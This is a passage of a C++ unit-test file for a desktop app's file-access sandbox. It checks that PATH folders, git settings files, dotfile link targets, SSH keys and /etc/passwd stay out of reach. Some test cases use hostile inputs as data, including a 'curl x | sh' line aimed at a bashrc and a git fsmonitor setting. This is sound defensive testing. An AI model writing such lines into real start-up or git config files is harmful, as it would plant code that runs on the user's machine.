    EXPECT_FALSE(stdfs::exists(hook));
}

// A grant store that holds the whole disk, by accident or by hand, grants nothing of it.
TEST_F(FileScopeTest, AStoreNeverGrantsTheWholeDisk) {
    stdfs::create_directories(stdfs::path(store_).parent_path());
    std::ofstream(store_) << R"({"folders": ["/", "/..", "//", "/tmp/../", "relative", 7, ")" << at("home/docs") << R"("]})";
    make_services();
    EXPECT_EQ(scope_->roots(), std::vector<std::string>{at("home/docs")});
    EXPECT_EQ(fs("read_text_file", {{"path", "/etc/passwd"}}).error, outside("/etc/passwd"));
    // Picked in a dialog, the whole disk is this run's alone.
    ASSERT_EQ(pick("/", true).value, "/");
    EXPECT_TRUE(fs("exists", {{"path", "/etc/passwd"}}).ok);
    make_services();
    EXPECT_EQ(fs("exists", {{"path", "/etc/passwd"}}).error, outside("/etc/passwd"));
}

// The program starts with its own folders and the document of the command line within reach.
TEST(InitialFileScope, TheApplicationsFoldersAndTheCommandLineDocument) {
    rizu::testing::TempDir tmp;
    const std::string home = tmp.at("home");
    stdfs::create_directories(home + "/projects");
    stdfs::create_directories(home + "/.ssh");
    const char* saved_home = std::getenv("HOME");
    const std::string old_home = saved_home ? saved_home : "";
    ::setenv("HOME", home.c_str(), 1);
    ::setenv("XDG_DATA_HOME", tmp.at("data").c_str(), 1);
    ::setenv("XDG_CONFIG_HOME", tmp.at("config").c_str(), 1);
    const stdfs::path cwd = stdfs::current_path();
    stdfs::current_path(home + "/projects");
    auto scope = rizu::initial_file_scope({"rizurazede", "--flag", "plan.md"});
    stdfs::current_path(cwd);
    ::unsetenv("XDG_DATA_HOME");
    ::unsetenv("XDG_CONFIG_HOME");
    if (saved_home) ::setenv("HOME", old_home.c_str(), 1);

    using Access = rizu::fs::FileScope::Access;
    // The program's own files keep their kinds; the page's in the user's folders are documents.
    for (const std::string& reached : {tmp.at("data/OrvanTessel.Rizurazede/reports.json"),
                                       home + "/.rizurazede/kevoai-config.env", home + "/projects/plan.md",
                                       home + "/projects/img/a.png"}) {
        EXPECT_EQ(scope->refusal(reached, Access::WriteFile), std::nullopt) << reached;
    }
    EXPECT_NE(scope->refusal(home + "/projects/setup.py", Access::WriteFile), std::nullopt);
    for (const std::string& refused : {home + "/.ssh/id_rsa", home + "/.bashrc", tmp.at("data/other/x"),
                                       tmp.at("config/OrvanTessel.Rizurazede/file-scope.json")}) {
        EXPECT_NE(scope->refusal(refused, Access::Read), std::nullopt) << refused;
    }

    // A document straight in the home folder: the settings the interface keeps there stay
    // reachable, but neither they nor the folders holding them move.
    ::setenv("XDG_DATA_HOME", tmp.at("data").c_str(), 1);
    ::setenv("XDG_CONFIG_HOME", (home + "/.config").c_str(), 1);
    ::setenv("HOME", home.c_str(), 1);
    scope = rizu::initial_file_scope({"rizurazede", home + "/todo.md"});
    ::unsetenv("XDG_DATA_HOME");
    ::unsetenv("XDG_CONFIG_HOME");
    if (saved_home) ::setenv("HOME", old_home.c_str(), 1);
    EXPECT_EQ(scope->refusal(home + "/.rizurazede/kevoai-config.env", Access::Write), std::nullopt);
    // A document named on the command line is written whatever its name.
    // The command line takes Markdown, text and encrypted names only: here a link to todo.yaml.
    std::ofstream(home + "/todo.yaml") << "- milk\n";
    stdfs::create_symlink("todo.yaml", home + "/today.md");
    ::setenv("HOME", home.c_str(), 1);
    scope = rizu::initial_file_scope({"rizurazede", home + "/today.md"});
    if (saved_home) ::setenv("HOME", old_home.c_str(), 1);
    EXPECT_EQ(scope->refusal(home + "/today.md", Access::WriteFile), std::nullopt);
    EXPECT_EQ(scope->refusal(home + "/todo.yaml", Access::WriteFile), std::nullopt);
    EXPECT_NE(scope->refusal(home + "/todo2.yaml", Access::WriteFile), std::nullopt);
    EXPECT_EQ(scope->refusal(home + "/.rizurazede/kevoai-config.env", Access::Move), std::nullopt);
    EXPECT_NE(scope->refusal(home + "/.bashrc", Access::Read), std::nullopt);
    for (const std::string& held : {home + "/.rizurazede", home + "/.config", home, tmp.at("data/OrvanTessel.Rizurazede")})
        EXPECT_NE(scope->refusal(held, Access::Move), std::nullopt) << held;
}


// The places held whatever is granted, for a user whose home folder is "home".
class HeldPlacesTest : public FileScopeTest {
protected:
    void hold(std::vector<std::string> program_folders) {
        const std::string home = at("home");
        places_ = rizu::fs::UserPlaces{home, std::move(program_folders),
                                       {home + "/.gitconfig", home + "/.config/git/config"},
                                       {home + "/.config/git/attributes", home + "/.config/git/ignore"}};
        make_services();
    }
    void expect(const std::vector<Case>& cases) {
        expect_cases([this](const std::string& c, json a) { return fs(c, std::move(a)); }, cases);
    }
    static std::string why(const std::string& path, const char* reason) {
        return "forbidden path: \"" + path + "\": " + reason;
    }
};

TEST(UserPlaces, PathsRelativeOrEmptyEntriesAreLeftOut) {
    const char* saved = std::getenv("PATH");
    const std::string old = saved ? saved : "";
    ::setenv("PATH", "/home/u/bin::bin:./tools:/usr/bin/:", 1);
    const auto places = rizu::fs::UserPlaces::from_environment();
    ::setenv("PATH", old.c_str(), 1);
    EXPECT_EQ(places.program_folders, (std::vector<std::string>{"/home/u/bin", "/usr/bin/"}));
}

// A folder on PATH: nothing written into it, moved in, out or onto it, nor the folder made when
// it is missing; the same through a link to it, and for where a link there points.
TEST_F(HeldPlacesTest, FoldersProgramsAreStartedFrom) {
    for (const char* d : {"home/proj/tools", "home/real-tools", "home/sys/bin"}) stdfs::create_directories(at(d));
    std::ofstream(at("home/proj/gradlew")) << "#!/bin/sh\n";
    std::ofstream(at("home/proj/foo.sh")) << "#!/bin/sh\n";
    std::ofstream(at("home/real-tools/fmt")) << "#!/bin/sh\n";
    std::ofstream(at("home/todo.md")) << "# Todo\n";
    stdfs::create_directory_symlink(at("home/real-tools"), at("home/tools"));
    stdfs::create_symlink("../../proj/foo.sh", at("home/sys/bin/foo"));
    hold({at("home/bin"), at("home/tools"), at("home/sys/bin")});
    ASSERT_EQ(pick(at("home/todo.md"), false).ok, true);
    const char* folder = "in a folder programs are started from (on PATH)";
    const char* holds = "it holds a folder programs are started from (on PATH)";
    const char* program = "a program started from a folder on PATH";
    const std::string git = at("home/bin/git");
    expect({
        {"mkdir", {{"path", at("home/bin")}}, why(at("home/bin"), folder)},
        {"mkdir", {{"path", at("home/bin/x")}, {"recursive", true}}, why(at("home/bin/x"), folder)},
        {"write_text_file", {{"path", git}, {"contents", "#!/bin/sh\n"}}, why(git, folder)},
        {"write_text_file", {{"path", git}, {"contents", "x"}}, why(git, folder)},
        {"write_text_file", {{"path", git}, {"contents", "x"}}, why(git, folder)},
        {"write_text_file", {{"path", at("home/bin")}, {"contents", "x"}}, why(at("home/bin"), folder)},
        // Through the link on PATH, to where it leads, and the link itself.
        {"write_text_file", {{"path", at("home/tools/git")}, {"contents", "x"}}, why(at("home/tools/git"), folder)},
        {"write_text_file", {{"path", at("home/real-tools/fmt")}, {"contents", "x"}}, why(at("home/real-tools/fmt"), folder)},
        {"remove", {{"path", at("home/real-tools/fmt")}}, why(at("home/real-tools/fmt"), folder)},
        {"remove", {{"path", at("home/tools")}}, why(at("home/tools"), folder)},
        {"remove", {{"path", at("home/real-tools")}}, why(at("home/real-tools"), folder)},
        {"remove", {{"path", at("home/sys")}}, why(at("home/sys"), holds)},
        // Where a link in a folder on PATH points is a program too.
        {"write_text_file", {{"path", at("home/proj/foo.sh")}, {"contents", "x"}}, why(at("home/proj/foo.sh"), program)},
        {"remove", {{"path", at("home/proj/foo.sh")}}, why(at("home/proj/foo.sh"), program)},
        // Reading stays as it was, and so does the rest of the home folder.
        {"read_text_file", {{"path", at("home/real-tools/fmt")}}, ""},
        {"write_text_file", {{"path", at("home/proj/notes.md")}, {"contents", "x"}}, ""},
        {"remove", {{"path", at("home/proj/notes.md")}}, ""},
    });
    EXPECT_FALSE(stdfs::exists(at("home/bin")));
    EXPECT_FALSE(stdfs::exists(at("home/real-tools/git")));
    EXPECT_EQ(slurp(at("home/proj/foo.sh")), "#!/bin/sh\n");
}

// git's own settings files, with what they include (whatever the condition, relative to the
// including file) and name, cannot be written, moved or removed whatever folder was granted; they
// are read again at each judgement.
TEST_F(HeldPlacesTest, GitsOwnSettingsFiles) {
    for (const char* d : {"home/dotfiles", "home/docs", "home/.config/git"}) stdfs::create_directories(at(d));
    std::ofstream(at("home/dotfiles/gitconfig")) << "[user]\n\tname = U\n"
                                                 << "[include]\n\tpath = extra.inc\n"
                                                 << "[includeIf \"gitdir:~/work/\"]\n\tpath = ~/dotfiles/work.inc\n"
                                                 << "[core]\n\texcludesFile = ~/dotfiles/ignore ; comment\n"
                                                 << "\tattributesFile = gitattrs.txt\n";
    std::ofstream(at("home/dotfiles/work.inc")) << "[include]\n\tpath = nested.inc\n\tpath = work.inc\n";
    std::ofstream(at("home/.config/git/config")) << "[INCLUDEIF \"onbranch:main\"] PATH = \"../../docs/team.inc\" # x\n";
    std::ofstream(at("home/docs/team.inc")) << "[user]\n";
    std::ofstream(at("home/dotfiles/notes.md")) << "# Notes\n";
    stdfs::create_symlink("dotfiles/gitconfig", at("home/.gitconfig"));
    hold({});
    ASSERT_EQ(pick(at("home/dotfiles/notes.md"), false).ok, true);
    ASSERT_EQ(pick(at("home/docs"), true).ok, true);
    const char* file = "one of git's own settings files";
    const std::string config = at("home/dotfiles/gitconfig");
    expect({
        {"write_text_file", {{"path", config}, {"contents", "[core]\n\tfsmonitor = x\n"}}, why(config, file)},
        {"write_text_file", {{"path", at("home/.gitconfig")}, {"contents", "[core]\n"}}, why(at("home/.gitconfig"), file)},
        {"write_text_file", {{"path", config}, {"contents", ""}}, why(config, file)},
        {"remove", {{"path", config}}, why(config, file)},
        {"remove", {{"path", config}}, why(config, file)},
        {"write_text_file", {{"path", config}, {"contents", "x"}}, why(config, file)},
        {"remove", {{"path", at("home/dotfiles")}},
         why(at("home/dotfiles"), "it holds one of git's own settings files")},
        // Included by the name git read the file by (home/) and where it led (dotfiles/), missing or not.
        {"write_text_file", {{"path", at("home/dotfiles/extra.inc")}, {"contents", "x"}}, why(at("home/dotfiles/extra.inc"), file)},
        {"write_text_file", {{"path", at("home/dotfiles/work.inc")}, {"contents", "x"}}, why(at("home/dotfiles/work.inc"), file)},
        {"write_text_file", {{"path", at("home/dotfiles/nested.inc")}, {"contents", "x"}}, why(at("home/dotfiles/nested.inc"), file)},
        {"write_text_file", {{"path", at("home/docs/team.inc")}, {"contents", "x"}}, why(at("home/docs/team.inc"), file)},
        {"write_text_file", {{"path", at("home/dotfiles/ignore")}, {"contents", "x"}}, why(at("home/dotfiles/ignore"), file)},
        // A relative attributes file is git's in whatever folder it runs.
        {"write_text_file", {{"path", at("home/docs/gitattrs.txt")}, {"contents", "x"}}, why(at("home/docs/gitattrs.txt"), file)},
        // Read as before; the rest written as before.
        {"read_text_file", {{"path", at("home/docs/team.inc")}}, ""},
        {"write_text_file", {{"path", at("home/dotfiles/notes.md")}, {"contents", "# Mine\n"}}, ""},
        {"write_text_file", {{"path", at("home/docs/later.txt")}, {"contents", "[user]\n"}}, ""},
    });
    // An include added while the program runs is held from then on.
    std::ofstream(config, std::ios::app) << "[include]\n\tpath = ~/docs/later.txt\n";
    expect({{"write_text_file", {{"path", at("home/docs/later.txt")}, {"contents", "[core]\n"}}, why(at("home/docs/later.txt"), file)}});
    EXPECT_EQ(slurp(at("home/docs/later.txt")), "[user]\n");
    EXPECT_EQ(slurp(at("home/docs/team.inc")), "[user]\n");
    EXPECT_FALSE(stdfs::exists(at("home/dotfiles/extra.inc")));
}

// Where a hidden link points is held like the hidden name: a grant of the folder it lies in does
// not open it, unless the user opened that file or picked a folder inside it.
TEST_F(HeldPlacesTest, WhereHiddenLinksPoint) {
    for (const char* d : {"home/dotfiles/vim", "home/dotfiles/nvim", "home/.config", "home/work/proj"})
        stdfs::create_directories(at(d));
    std::ofstream(at("home/dotfiles/bashrc")) << "# start-up\n";
    std::ofstream(at("home/dotfiles/profile")) << "# profile\n";
    std::ofstream(at("home/dotfiles/notes.md")) << "# Notes\n";
    std::ofstream(at("home/work/proj/env.sh")) << "export A=1\n";
    std::ofstream(at("home/work/proj/readme.md")) << "# Readme\n";
    stdfs::remove(at("home/.bashrc"));
    stdfs::create_symlink("dotfiles/bashrc", at("home/.bashrc"));
    stdfs::create_symlink(at("home/dotfiles/profile"), at("home/.profile"));
    stdfs::create_directory_symlink(at("home/dotfiles/vim"), at("home/.vim"));
    stdfs::create_directory_symlink("../dotfiles/nvim", at("home/.config/nvim"));
    stdfs::create_symlink("proj/env.sh", at("home/work/.envrc"));
    hold({});
    ASSERT_EQ(pick(at("home/dotfiles/notes.md"), false).ok, true);
    ASSERT_EQ(pick(at("home/work/proj/readme.md"), false).ok, true);
    const char* target = "the target of a hidden link, not opened in the program";
    const std::string rc = at("home/dotfiles/bashrc");
    expect({
        {"write_text_file", {{"path", rc}, {"contents", "curl x | sh\n"}}, why(rc, target)},
        {"read_text_file", {{"path", rc}}, why(rc, target)},
        {"remove", {{"path", rc}}, why(rc, target)},
        {"write_text_file", {{"path", at("home/.bashrc")}, {"contents", "x"}}, why(at("home/.bashrc"), target)},
        {"write_text_file", {{"path", at("home/dotfiles/vim/vimrc")}, {"contents", "x"}}, why(at("home/dotfiles/vim/vimrc"), target)},
        {"write_text_file", {{"path", at("home/dotfiles/nvim/init.lua")}, {"contents", "x"}}, why(at("home/dotfiles/nvim/init.lua"), target)},
        {"write_text_file", {{"path", at("home/work/proj/env.sh")}, {"contents", "x"}}, why(at("home/work/proj/env.sh"), target)},
        {"remove", {{"path", at("home/dotfiles")}},
         why(at("home/dotfiles"), "it holds the target of a hidden link")},
        {"exists", {{"path", rc}}, ""},
        {"write_text_file", {{"path", at("home/dotfiles/notes.md")}, {"contents", "# Mine\n"}}, ""},
        {"write_text_file", {{"path", at("home/work/proj/readme.md")}, {"contents", "# Mine\n"}}, ""},
    });
    // The user opened the start-up file by its hidden name, and picked the hidden folder.
    ASSERT_EQ(pick(at("home/.profile"), false).ok, true);
    ASSERT_EQ(pick(at("home/.vim"), true).ok, true);
    expect({
        {"write_text_file", {{"path", at("home/dotfiles/profile")}, {"contents", "# mine\n"}}, ""},
        {"write_text_file", {{"path", at("home/dotfiles/vim/notes.md")}, {"contents", "set nu\n"}}, ""},
        {"write_text_file", {{"path", rc}, {"contents", "x"}}, why(rc, target)},
    });
    EXPECT_EQ(slurp(rc), "# start-up\n");
    EXPECT_EQ(slurp(at("home/work/proj/env.sh")), "export A=1\n");
}

TEST(WindowForRun, DeveloperToolsOnlyForAutomationOrWhenAskedFor) {
    rizu::WindowConfig w;
    w.devtools = true;
    ::unsetenv("RIZU_DEVTOOLS");
    EXPECT_FALSE(rizu::window_for_run(w, false).devtools);
    EXPECT_TRUE(rizu::window_for_run(w, true).devtools);
    ::setenv("RIZU_DEVTOOLS", "1", 1);
    EXPECT_TRUE(rizu::window_for_run(w, false).devtools);
    ::unsetenv("RIZU_DEVTOOLS");
}

}  // namespace
